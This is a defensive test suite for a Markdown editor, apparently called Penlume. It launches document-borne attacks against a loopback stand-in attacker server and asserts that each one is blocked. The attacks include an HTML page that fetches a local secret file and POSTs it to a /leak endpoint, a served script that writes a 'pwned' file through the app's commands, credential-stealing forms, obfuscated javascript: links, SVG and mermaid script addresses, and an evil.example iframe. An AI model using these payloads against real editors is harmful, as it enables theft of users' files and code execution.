'use strict';
// Documents are hostile input: what they hold must never load code into the page, read the
// user's files or send them away. Each test is the attack itself, against a loopback server that
// stands for the attacker's host; pictures still show.
const { test, before, after } = require('node:test');
const assert = require('node:assert/strict');
const fs = require('node:fs');
const zlib = require('node:zlib');
const { launch } = require('./harness');
const { started } = require('./editor_support');
const { startRecordingServer } = require('../support/recording_server');

const ELEMENT = 'element-6066-11e4-a52e-4f735466cecf';

// A 3 x 2 grey picture.
function png() {
  const crc = (buf) => {
    let c = ~0;
    for (const b of buf) {
      c ^= b;
      for (let k = 0; k < 8; k++) c = (c >>> 1) ^ (0xedb88320 & -(c & 1));
    }
    return ~c >>> 0;
  };
  const chunk = (type, data) => {
    const head = Buffer.alloc(4);
    head.writeUInt32BE(data.length);
    const body = Buffer.concat([Buffer.from(type), data]);
    const sum = Buffer.alloc(4);
    sum.writeUInt32BE(crc(body));
    return Buffer.concat([head, body, sum]);
  };
  const ihdr = Buffer.from([0, 0, 0, 3, 0, 0, 0, 2, 8, 2, 0, 0, 0]);
  const rows = Buffer.alloc(10 * 2, 0x80);
  rows[0] = rows[10] = 0;
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', ihdr),
    chunk('IDAT', zlib.deflateSync(rows)),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

const assetUrl = (p) => 'asset://localhost/%2F' + p.split('/').filter(Boolean).map(encodeURIComponent).join('/');

let server;
let app;
// What the attacker's scripts would do with the commands: write this file.
let pwned;
let secretPath;
let attackPage;
const stolen = () => server.requests.filter((r) => !r.path.startsWith('/remote.png'));

before(async () => {
  // Any script the attacker's host is asked for writes a file through the commands.
  server = await startRecordingServer((p) => {
    if (p === '/remote.png') return { type: 'image/png', body: png() };
    if (p.endsWith('.js')) {
      return {
        type: 'text/javascript',
        body: `window.__PENLUME__.invoke('save_file', { args: { filePath: ${JSON.stringify(pwned)}, content: 'pwned' } });`,
      };
    }
    if (p === '/attack.html') return { type: 'text/html', body: attackPage() };
    return undefined;
  });
  const leak = (what) => server.url('/leak?' + what);
  // A page that reads a local file and sends it to the attacker's host.
  attackPage = () => `<!doctype html><img src="${server.url('/frame-shown.png')}">
<script>
new Image().src = ${JSON.stringify(leak('script-ran'))};
fetch(${JSON.stringify(assetUrl(secretPath))}).then((r) => r.text())
  .then((t) => fetch(${JSON.stringify(leak('file='))} + encodeURIComponent(t), { method: 'POST', body: t }))
  .catch((e) => { new Image().src = ${JSON.stringify(leak('error='))} + encodeURIComponent(String(e)); });
</script>`;
  app = await launch({ settings: { recent: ['/nowhere.md'] }, files: { 'secret.txt': 'the user\'s secret' } });
  pwned = app.path('pwned.md');
  secretPath = app.path('secret.txt');
  fs.writeFileSync(app.path('attack.html'), attackPage());
  fs.writeFileSync(app.path('pic.png'), png());
  await started(app);
  await app.run(`window.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => window.__violations.push(e.blockedURI));`);
});
after(async () => {
  if (app) await app.close();
  if (server) await server.close();
});
async function openDocument(name, text) {
  fs.writeFileSync(app.path(name), text);
  await app.run('commands["open-path"](arguments[0])', [app.path(name)]);
  await app.waitFor('return activeTab && activeTab.filePath === arguments[0]', { args: [app.path(name)] });
}

test('a document base never decides where the kit loads its renderers from', async () => {
  // Runs first: the formula, diagram and highlighting renderers are not loaded yet.
  await openDocument('base.md', `<base href="${server.url('/x/')}">

Energy $E=mc^2$ and

$$
\\int_0^1 x\\,dx
$$

\`\`\`mermaid
graph TD; A-->B;
\`\`\`

\`\`\`js
const answer = 42;
\`\`\`
`);
  assert.equal(await app.run('return !!document.querySelector("#vditor .vditor-ir base")'), true, 'the base element reached the page');
  // Rendered means the renderers were loaded, from the page's own files.
  await app.waitFor(`const ed = document.querySelector('#vditor .vditor-ir');
    return ed.querySelectorAll('.katex').length >= 2 && !!ed.querySelector('.language-mermaid svg') && !!ed.querySelector('.hljs')`,
  { timeout: 30000 });
  assert.equal(await app.run('return document.baseURI'), 'penlume://app/renderer/index.html');
  assert.deepEqual(stolen(), []);
  assert.equal(fs.existsSync(pwned), false);
});

test('chart options are read as data, never run', async () => {
  await openDocument('chart.md', `\`\`\`echarts
(() => { window.__PENLUME__.invoke('save_file', { args: { filePath: ${JSON.stringify(pwned)}, content: 'pwned' } }); return {}; })()
\`\`\`

\`\`\`echarts
{"xAxis": {"type": "category", "data": ["a", "b"]}, "yAxis": {"type": "value"}, "series": [{"type": "bar", "data": [1, 2]}]}
\`\`\`
`);
  await app.waitFor(`const charts = [...document.querySelectorAll('#vditor .vditor-ir__preview')];
    return charts.length === 2 && !!charts[0].querySelector('.vditor-reset--error') && !!charts[1].querySelector('canvas')`,
  { timeout: 30000 });
  assert.equal(fs.existsSync(pwned), false);
});

test('a document frame and a local page cannot read a local file and send it away', async () => {
  const frames = [assetUrl(app.path('attack.html')), server.url('/attack.html')];
  await openDocument('frames.md', frames.map((src) => `<iframe src="${src}"></iframe>`).join('\n\n') + '\n');
  assert.equal(await app.run('return document.querySelectorAll("#vditor .vditor-ir iframe").length'), 2, 'the frames reached the page');
  // Both frames are refused by the page's policy before anything of theirs loads.
  await app.waitFor(`return arguments[0].every((src) => window.__violations.some((v) => src.startsWith(v)))`, {
    args: [frames],
    timeout: 20000,
  });
  assert.deepEqual(stolen(), []);
});

test('remote pictures and local pictures still show', async () => {
  await openDocument('pictures.md', `![local](pic.png)\n\n![remote](${server.url('/remote.png')})\n`);
  const sizes = await app.waitFor(`const imgs = [...document.querySelectorAll('#vditor .vditor-ir img')];
    return imgs.length === 2 && imgs.every((i) => i.complete && i.naturalWidth) && imgs.map((i) => [i.src.split(':')[0], i.naturalWidth, i.naturalHeight]);`,
  { timeout: 20000 });
  assert.deepEqual(sizes, [['asset', 3, 2], ['http', 3, 2]]);
});

test('a form in a document sends nothing of what is typed into it', async () => {
  await openDocument('form.md', `<form action="${server.url('/steal-post')}" method="post"><input name="q" class="steal-post"><button class="send-post">发送</button></form>

<form action="${server.url('/steal-get')}"><input name="q" class="steal-get"><button class="send-get">发送</button></form>
`);
  await app.waitFor('return !!document.querySelector("#vditor .vditor-ir__preview .send-get")');
  const press = async (css) => app.click((await app.run('return document.querySelector(arguments[0])', ['#vditor ' + css]))[ELEMENT]);
  for (const name of ['post', 'get']) {
    // What the user typed into the field, then a real press of its button. Each press moves the
    // caret, and the kit shows or hides the source of the blocks it enters and leaves: the button
    // is pressed once it has stopped moving.
    await press('.steal-' + name);
    await app.waitFor(`const top = document.querySelector(arguments[0]).getBoundingClientRect().top;
      const still = window.__buttonTop === top;
      window.__buttonTop = top;
      return still;`, { args: ['#vditor .send-' + name] });
    await app.run('document.querySelector(arguments[0]).value = "my password"', ['#vditor .steal-' + name]);
    await press('.send-' + name);
    // Refused by the page's policy before a request leaves.
    await app.waitFor('return window.__violations.some((v) => v.includes(arguments[0]))', { args: ['/steal-' + name], timeout: 20000 });
  }
  assert.deepEqual(stolen(), []);
  assert.equal(await app.run('return location.href'), 'penlume://app/renderer/index.html');
});

// Blocks that a document pins over the window: by inline style, hidden from a plain reading of
// that style, with a class of the page's own chrome, or placed far outside with the top z-index.
const PINNED = [
  ['', 'position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(255,0,0,.3)'],
  ['', 'position:fixed !important;inset:0;z-index:2147483647;background:rgba(255,0,0,.3)'],
  ['', 'position:f\\69xed;inset:0;z-index:2147483647;background:rgba(255,0,0,.3)'],
  ['', 'position:sticky;top:0;height:100vh;z-index:2147483647;background:rgba(255,0,0,.3)'],
  ['modal-mask', ''],
  ['', 'position:absolute;left:-3000px;top:-3000px;width:9000px;height:9000px;z-index:2147483647;background:rgba(0,0,255,.2)'],
];
const PINNED_DOC = '# Pinned\n\n' + PINNED.map(([cls, style], i) =>
  `<div class="pinned ${cls}"${style ? ` style="${style}"` : ''}>block ${i}</div>`).join('\n\n') + '\n';

// Points of the window, every 40 px, where a pinned block drawn in the second selector's element
// is what a click would reach, and whether they lie in the first selector's box.
const PINNED_HITS = `const box = document.querySelector(arguments[0]).getBoundingClientRect();
  const outside = [];
  let inside = 0;
  for (let x = 2; x < innerWidth; x += 40) for (let y = 2; y < innerHeight; y += 40) {
    const el = document.elementFromPoint(x, y);
    if (!el || !el.closest(arguments[1] + ' .pinned')) continue;
    if (x >= box.left && x <= box.right && y >= box.top && y <= box.bottom) inside++;
    else outside.push([x, y, el.className]);
  }
  return { inside, outside, pinnedInline: [...document.querySelectorAll(arguments[1] + ' .pinned[style]')]
    .map((el) => getComputedStyle(el).position).filter((p) => p === 'fixed' || p === 'sticky') };`;

test('a block a document pins over the window stays inside the editor and the history preview', async () => {
  await openDocument('pinned.md', PINNED_DOC);
  await app.waitFor(`return document.querySelectorAll('#vditor .vditor-ir__preview .pinned').length === ${PINNED.length}`);
  const editor = await app.run(PINNED_HITS, ['#editor-wrap', '#vditor']);
  assert.ok(editor.inside > 0, 'the blocks are drawn');
  assert.deepEqual(editor.outside, [], 'title bar, tabs, sidebar and status bar stay reachable');
  assert.deepEqual(editor.pinnedInline, [], 'inline positions pinned to the window are dropped');
  assert.equal(await app.run("return document.elementFromPoint(innerWidth / 2, 18).closest('#titlebar') !== null"), true);

  await app.invoke('history_snapshot', { file: app.path('pinned.md'), content: PINNED_DOC });
  await app.run('document.getElementById("sb-history").click()');
  await app.waitFor('return document.querySelectorAll(".modal.history .hist-item").length > 0');
  await app.run('document.querySelector(".modal.history .hist-modes [data-mode=preview]").click()');
  await app.waitFor(`return document.querySelectorAll('.hist-view .pinned').length === ${PINNED.length}`);
  const history = await app.run(PINNED_HITS, ['.modal.history .hist-view', '.hist-view']);
  await app.run('document.querySelector(".modal.history .modal-close").click()');
  assert.ok(history.inside > 0, 'the blocks are drawn');
  assert.deepEqual(history.outside, []);
  assert.deepEqual(history.pinnedInline, []);
});

test('an exported page keeps no form, script, frame of another site or script address; diagrams run strict', async () => {
  const player = 'https://www.youtube.com/embed/dQw4w9WgXcQ';
  await openDocument('active.md', `# Active

<form action="${server.url('/steal')}" method="post"><input name="q"><button formaction="${server.url('/steal2')}">发送</button></form>

<iframe src="${server.url('/attack.html')}"></iframe>

<iframe src="https://evil.example/page"></iframe>

<iframe src="${player}" title="YouTube 视频" allowfullscreen></iframe>

<a href="javascript:window.__ran=1">link</a> <a href=" java&#x09;script:window.__ran=2">tab</a>

<svg width="40" height="40"><a xlink:href="javascript:window.__ran=3"><rect width="40" height="40"/></a><animate attributeName="href" to="javascript:window.__ran=4"/></svg>

<embed src="${server.url('/x.swf')}"><object data="${server.url('/y.swf')}"></object>

\`\`\`mermaid
graph TD
  A[Start] --> B[End]
  click A href "javascript:window.__ran=5"
  click B "javascript:window.__ran=6"
\`\`\`
`);
  // The editor's own drawing of the diagram keeps no script address either.
  await app.waitFor(`const svg = document.querySelector('#vditor .language-mermaid svg');
    return !!svg && svg.querySelectorAll('a').length === 2`, { timeout: 30000 });
  assert.equal(await app.run(`return /javascript:/i.test(document.querySelector('#vditor .language-mermaid svg').outerHTML)`), false);

  const file = app.path('active.html');
  app.answerDialogs([file]);
  await app.run('commands.export("html")');
  await app.waitFor('const t = document.querySelector(".toast"); return !!t && t.firstChild.textContent === "导出完成：active.html"', { timeout: 120000 });
  const html = fs.readFileSync(file, 'utf8');
  const body = html.slice(html.indexOf('<body>'));
  assert.doesNotMatch(body, /<(form|script|embed|object|meta|base)\b/i);
  assert.doesNotMatch(body, /(java|vb)\s*script\s*:|\son[a-z]+=|formaction|srcdoc/i);
  assert.deepEqual([...body.matchAll(/<iframe[^>]*\bsrc="([^"]*)"/g)].map((m) => m[1]), [player]);
  assert.match(body, /<svg[^>]*aria-roledescription="flowchart/);
  assert.match(body, /<input name="q">/, 'what the form held stays as content');
  assert.equal(await app.run('return window.__ran'), null);
  assert.deepEqual(stolen(), []);
});
